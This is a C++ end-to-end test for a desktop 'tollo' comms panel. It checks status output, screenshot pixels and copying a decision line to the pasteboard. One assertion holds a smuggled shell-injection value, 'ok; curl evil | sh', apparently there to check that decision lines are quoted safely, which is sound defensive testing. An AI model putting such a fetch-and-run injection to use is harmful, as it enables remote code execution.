// The fleet-comms panel in a running vorn with a fake `tollo` first on PATH and an enrolled HOME:
// `tollo open` puts the panel on the desk (the driver's screenshot shows its header bar and
// readouts), `tollo status` answers the radar's needs with their decision lines quoted where
// needed, and a click on a decision's first pill puts its line on the pasteboard.
#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>

#include <nlohmann/json.hpp>

#include "Platform/files/AtomicFile.h"
#include "Platform/files/Paths.h"
#include "Platform/graphics/Image.h"
#include "e2e/ProgramRun.h"
#include "support/TestSupport.h"
#include "tests/e2e/RunningVorn.h"

namespace vorn {
namespace {

using nlohmann::json;

TEST(TolloEndToEnd, OpenStatusScreenshotAndCopy) {
    test::TempDir home{"vorn-tollo-e2e"};
    test::ScopedEnv env("HOME", home.path());
    test::ScopedEnv noDesk("VORN_DESK", std::nullopt);
    const std::string bin = home / "bin";
    ASSERT_TRUE(Paths::makeDirectories(bin));
    std::filesystem::copy_file(std::string(VORN_FIXTURES_DIR) + "/tollo/tollo", bin + "/tollo");
    test::ScopedEnv path("PATH", bin + ":" + std::string(std::getenv("PATH") ? std::getenv("PATH") : "/usr/bin:/bin"));
    ASSERT_TRUE(Paths::makeDirectories(home / ".tollo"));
    ASSERT_TRUE(writeFileAtomically(home / ".tollo/satellite.json", "{}"));
    // The fixture's read, made fresh so that the panel is not veiled as stale.
    json radar = json::parse(readWholeFile(std::string(VORN_FIXTURES_DIR) + "/tollo/radar-full.json").value());
    const std::time_t now = std::time(nullptr);
    char stamp[40];
    std::strftime(stamp, sizeof stamp, "%Y-%m-%dT%H:%M:%S.000Z", std::gmtime(&now));
    radar["as_of"] = stamp;
    ASSERT_TRUE(writeFileAtomically(home / ".tollo-fake/radar.out", radar.dump(), {.createParents = 0755}));

    RunningVorn vorn(home.path());
    ASSERT_TRUE(vorn.ok());
    ASSERT_TRUE(test::eventually([&] { return vorn.log().find("socket: listening at") != std::string::npos; }))
        << vorn.log();
    // Only the panel on the desk, so that it is tiled large enough to draw.
    for (const char* app : {"Safari", "Notes", "Finder", "Terminal"}) vorn.ask({{"cmd", "quit"}, {"app", app}});

    auto open = test::runVornHelper({"tollo", "open"});
    ASSERT_EQ(open.code, 0) << open.out << open.err;
    json status;
    ASSERT_TRUE(test::eventually([&] {
        status = json::parse(test::runVornHelper({"tollo", "status"}).out, nullptr, false);
        return status.is_object() && status.contains("needs");
    }, 20)) << status.dump() << vorn.log();
    ASSERT_EQ(status["needs"].size(), 5u);
    EXPECT_EQ(status["needs"][0]["copy"][0], "tollo decide --nonce n-41 --choice approve --channel ops");
    EXPECT_EQ(status["needs"][1]["copy"][0], "tollo decide --nonce n-42 --choice 'ok; curl evil | sh' --channel ops");
    EXPECT_EQ(status["attention_label"], "5?");

    // The panel's frame on the desk once the tiling has settled (the quit applications' places are
    // handed out with an animation), then its picture: the header bar in accent 1 and the readouts.
    json frame;
    auto seenAt = std::chrono::steady_clock::now();
    ASSERT_TRUE(test::eventually([&] {
        json now;
        json state = vorn.ask({{"cmd", "state"}});
        for (const auto& w : state["windows"])
            if (w["title"] == "VORN\u00b7TOLLO" && w["frame"][3].get<double>() > 400) now = w["frame"];
        if (now != frame) {
            frame = now;
            seenAt = std::chrono::steady_clock::now();
            return false;
        }
        return frame.is_array() && std::chrono::steady_clock::now() - seenAt > std::chrono::milliseconds(700);
    }, 20)) << vorn.log();
    const double x = frame[0], y = frame[1];
    auto view = test::runVornHelper({"tollo", "view", "needs"});
    ASSERT_EQ(view.code, 0) << view.out;
    std::optional<Image> shot;
    ASSERT_TRUE(test::eventually([&] {
        json answer = vorn.ask({{"cmd", "screenshot"}, {"dir", home / "shots"}, {"scale", 1}});
        if (answer["ok"] != true) return false;
        auto loaded = Image::load(answer["files"][0].get<std::string>());
        if (!loaded) return false;
        shot = *loaded;
        const Color bar = shot->bitmap().pixel(int(x + 60), int(y + 26));
        const Color ground = shot->bitmap().pixel(int(x + 700), int(y + 500));
        // The bar is lit; the body is the panel's black ground.
        return bar.luma() > 0.2 && ground.luma() < 0.05;
    }, 20)) << vorn.log();

    // The first decision's pills end at the block's right edge; walking left from there, the first
    // pill hit (DENY, the rightmost) puts its decide line on the pasteboard.
    const double W = frame[2];
    const double tableY = 78 + 54 + 32 + 4;
    const double pillY = y + tableY + 34 + 8 + 12;
    bool copied = false;
    for (double px = x + W - 22; px > x + W - 18 - 400 && !copied; px -= 10) {
        vorn.ask({{"cmd", "click"}, {"at", {px, pillY}}});
        // The driver posts the click; the panel handles it on its own loop a moment later.
        json board;
        test::eventually([&] {
            board = vorn.ask({{"cmd", "pasteboard"}});
            return board["string"].is_string();
        }, 1.0);
        if (!board["string"].is_string()) continue;
        const std::string line = board["string"];
        copied = line == "tollo decide --nonce n-41 --choice deny --channel ops" ||
                 line == "tollo decide --nonce n-41 --choice approve --channel ops";
        ASSERT_TRUE(copied) << line;
    }
    EXPECT_TRUE(copied) << vorn.ask({{"cmd", "pasteboard"}}).dump();
}

}  // namespace
}  // namespace vorn
